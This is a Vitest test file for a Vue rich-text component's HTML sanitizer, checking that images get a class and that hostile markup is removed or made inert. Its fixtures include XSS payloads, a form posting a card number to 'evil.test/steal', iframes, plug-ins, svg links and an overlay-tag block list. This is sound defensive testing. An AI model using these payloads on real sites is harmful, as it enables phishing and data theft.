import { mount } from '@vue/test-utils'
import { afterEach, describe, expect, it } from 'vitest'
import richText from '@/components/richText.vue'
import { markRichImages, sanitizeRichText } from '@/utils/richText'

const DANGEROUS = 'form, input, button, select, textarea, map, area, iframe, object, embed, style, svg, dialog, [style], [formaction], [action], [class]:not(img.rich-img)'

function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

/** Taps every element of the rendered text; the taps that would have left the page. */
function tapEverything(element: Element): string[] {
  const followed: string[] = []
  for (const el of element.querySelectorAll('*')) {
    for (const type of ['click', 'auxclick'] as const) {
      const event = new MouseEvent(type, { bubbles: true, cancelable: true })
      el.dispatchEvent(event)
      if (!event.defaultPrevented && el.closest('a, area')) followed.push(`${type} ${el.tagName}`)
    }
  }
  return followed
}

let wrapper: ReturnType<typeof mount> | undefined
afterEach(() => {
  wrapper?.unmount()
  wrapper = undefined
})

/** The rendered text's element. */
const mountText = (html: string): HTMLElement => {
  wrapper = mount(richText, { props: { html }, attachTo: document.body })
  return wrapper.find('.rich-text').element as HTMLElement
}

describe('rich text', () => {
  it.each([
    ['<img src="a.png">', '<img class="rich-img" src="a.png">'],
    ['<IMG SRC="a.png"/>', '<img class="rich-img" SRC="a.png"/>'],
    ['<p><Img src=a><img/></p>', '<p><img class="rich-img" src=a><img class="rich-img"/></p>'],
    ['<imgx src=a>', '<imgx src=a>'],
  ])('marks %s as a full-width picture', (html, marked) => {
    expect(markRichImages(html)).toBe(marked)
  })

  it('keeps the picture class and drops the handler of a hostile picture', () => {
    const safe = sanitizeRichText('<IMG src=x onerror="alert(1)"><script>alert(2)</script><a href="javascript:alert(3)">x</a>')
    const box = parse(safe)
    const img = box.querySelector('img')!
    expect(img.getAttribute('class')).toBe('rich-img')
    expect(img.hasAttribute('onerror')).toBe(false)
    expect(box.querySelector('script')).toBeNull()
    expect(box.querySelector('a')!.getAttribute('href')).toBeNull()
  })

  it('renders nothing for missing HTML and does not follow links', async () => {
    expect(sanitizeRichText(undefined)).toBe('')
    const el = mountText('<a href="https://example.com/x">go</a>')
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    el.querySelector('a')!.dispatchEvent(event)
    expect(event.defaultPrevented).toBe(true)
  })

  it.each([
    ['a form that posts what was typed', '<form action="https://evil.test/steal" method="post"><input name="card" value="6222"><textarea>t</textarea><select><option>1</option></select><button>发送</button></form>说明', 't1发送说明'],
    ['a picture map with a link area', '<img src="m.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.test/"></map>', ''],
    ['a layer fixed over the app', '<p style="position:fixed;inset:0;z-index:9999;background:#fff">领奖</p>', '领奖'],
    ['absolute positioning in a style sheet', '<p>a</p><style>.rich-text p{position:absolute;top:0}</style>', 'a'],
    ['an app class that is a fixed overlay', '<div class="van-overlay">x</div>', 'x'],
    ['a framed page', '<iframe src="https://evil.test/" srcdoc="<p>x</p>"></iframe>文', '文'],
    ['plug-in content', '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/y.swf">文', '文'],
    ['a button that submits elsewhere', '<button formaction="https://evil.test/" type="submit">领取</button>', '领取'],
    ['an svg link', '<svg><a xlink:href="https://evil.test/"><text>x</text></a></svg>', ''],
    ['a modal dialog', '<dialog open>弹窗</dialog>', '弹窗'],
  ])('removes %s and keeps its text', (_, html, text) => {
    const el = mountText(`<img src="p.png">${html}`)
    expect(el.querySelectorAll(DANGEROUS)).toHaveLength(0)
    expect(el.querySelector('img')!.getAttribute('class')).toBe('rich-img')
    expect(el.textContent!.replace(/\s+/g, '')).toBe(text)
    expect(tapEverything(el)).toEqual([])
  })

  it.each([
    ['a plain link', '<a href="https://evil.test/">去</a>'],
    ['a link around other elements', '<a href="https://evil.test/"><span><b>去</b></span><img src="x.png"></a>'],
    ['an in-page link that would change the address', '<a href="#/pages/login/login">去</a>'],
    ['a link that opens a new window', '<a href="https://evil.test/" target="_blank">去</a>'],
  ])('does not follow %s, tapped anywhere', (_, html) => {
    const el = mountText(html)
    expect(el.querySelectorAll('a').length).toBeGreaterThan(0)
    expect(el.querySelector('[target]')).toBeNull()
    expect(tapEverything(el)).toEqual([])
    expect(location.hash).toBe('')
  })

  it('cancels a form sent from inside the text', () => {
    const el = mountText('<p>x</p>')
    // a form the sanitizer let through would still not leave the app
    const form = document.createElement('form')
    el.appendChild(form)
    const event = new Event('submit', { bubbles: true, cancelable: true })
    form.dispatchEvent(event)
    expect(event.defaultPrevented).toBe(true)
  })

  it('keeps ordinary text, tables and pictures as sent', () => {
    const el = mountText('<h3>规格</h3><table><tr><td>重量</td><td>500g</td></tr></table><p><img src="https://cdn.test/a.png" width="300"></p>')
    expect(el.querySelector('td')!.textContent).toBe('重量')
    const img = el.querySelector('img')!
    expect([img.getAttribute('class'), img.getAttribute('src'), img.getAttribute('width')]).toEqual(['rich-img', 'https://cdn.test/a.png', '300'])
  })
})
